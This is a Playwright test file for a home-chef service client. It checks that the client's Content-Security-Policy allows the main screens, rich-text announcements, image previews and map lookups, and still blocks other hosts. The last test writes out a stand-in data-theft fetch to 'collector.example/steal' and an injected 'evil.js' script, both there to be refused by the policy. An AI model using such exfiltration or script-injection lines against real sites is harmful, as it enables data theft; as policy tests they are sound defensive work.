import type { Page } from '@playwright/test'
import { test, expect, drawnCard, ops, HOME_URL, LOGIN_URL } from './fixtures'

// The client under its Content-Security-Policy: the main screens load what they need without one
// violation, and what the policy is there for (other hosts) is still refused.

declare global {
  interface Window {
    __violations: string[]
  }
}

async function watchViolations(page: Page) {
  await page.addInitScript(() => {
    window.__violations = []
    document.addEventListener('securitypolicyviolation', (e) =>
      window.__violations.push(`${e.violatedDirective} ${e.blockedURI}`),
    )
  })
}
const violations = (page: Page) => page.evaluate(() => window.__violations)

// West Lake, as the phone reports it; the order lies a few hundred metres away.
const HANGZHOU = { latitude: 30.2741, longitude: 120.1551 }

test('the main screens load under the policy without a violation', async ({ page, context, chef }) => {
  await watchViolations(page)
  await context.grantPermissions(['geolocation'])
  await context.setGeolocation(HANGZHOU)
  await ops('open-for-orders', { mobile: chef.mobile })
  const { order_sn: sn } = await ops<{ order_sn: string }>('place-order', {
    real_name: '王女士',
    mobile: '13905710001',
    province: '浙江省',
    city: '杭州市',
    area: '西湖区',
    address_detail: '北山街1号',
    lat: '30.272900',
    lng: '120.158400',
    meal_time: '2030-06-01 18:00',
    rider_profit: '300.00',
    payable_money: '500.00',
  })

  const res = await page.goto(HOME_URL)
  expect(res?.headers()['content-security-policy']).toContain("frame-ancestors 'self'")
  await expect(await drawnCard(page, sn)).toBeVisible()
  await page.getByText('未开启').click()
  await expect(page.getByText('杭州市', { exact: true })).toBeVisible()
  await page.locator('article.order-card', { hasText: sn }).locator('.order-card__rows').click()
  await expect(page.getByText('详情')).toBeVisible()

  // Rich text as operators write it, with inline styles.
  const { aid } = await ops<{ aid: number }>('publish-announcement', {
    title: '服务须知',
    content: '<p style="color:#a00000;text-align:center">请准时上门</p>',
  })
  for (const path of [
    `/pages/grzx/newDetail/newDetail?id=${aid}`,
    '/pages/tabBar/orderlist/orderlist',
    '/pages/tabBar/my/my',
    `/pages/homePage/StartService/StartService?orderSn=${sn}`,
    '/pages/vatrel-built-in/web-view/web-view?webPath=' + encodeURIComponent('https://example.com/'),
  ]) {
    await page.goto(path)
    await page.waitForLoadState('networkidle')
  }
  await expect(page.locator('iframe.web-view__frame')).toHaveAttribute('src', 'https://example.com/')
  await page.goto(`/pages/grzx/newDetail/newDetail?id=${aid}`)
  await expect(page.getByText('请准时上门')).toHaveCSS('text-align', 'center')

  // What the cropper and the upload previews show, and the AMap web service the default build calls.
  await page.evaluate(async () => {
    const base64 =
      'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg=='
    const blob = new Blob([Uint8Array.from(atob(base64), (c) => c.charCodeAt(0))], { type: 'image/png' })
    const objectUrl = URL.createObjectURL(blob)
    for (const src of ['data:image/png;base64,' + base64, objectUrl]) {
      const img = document.createElement('img')
      img.src = src
      document.body.append(img)
      await img.decode()
    }
    // The cropper reads a picked picture's bytes (its orientation) by XHR on the object URL.
    await (await fetch(objectUrl)).arrayBuffer()
    await fetch('https://restapi.amap.com/v3/geocode/regeo').catch(() => undefined)
  })
  expect(await violations(page)).toEqual([])

  await page.goto(LOGIN_URL)
  await expect(page.getByText('欢迎来到Tovanel师傅端')).toBeVisible()
  expect(await violations(page)).toEqual([])
})

test('scripts and requests to other hosts are still refused', async ({ page }) => {
  await watchViolations(page)
  await page.goto(LOGIN_URL)
  await page.evaluate(async () => {
    await fetch('https://collector.example/steal').catch(() => undefined)
    const s = document.createElement('script')
    s.src = 'https://cdn.example/evil.js'
    document.head.append(s)
    await new Promise((r) => setTimeout(r, 200))
  })
  await expect
    .poll(() => violations(page))
    .toEqual(['connect-src https://collector.example/steal', 'script-src-elem https://cdn.example/evil.js'])
})
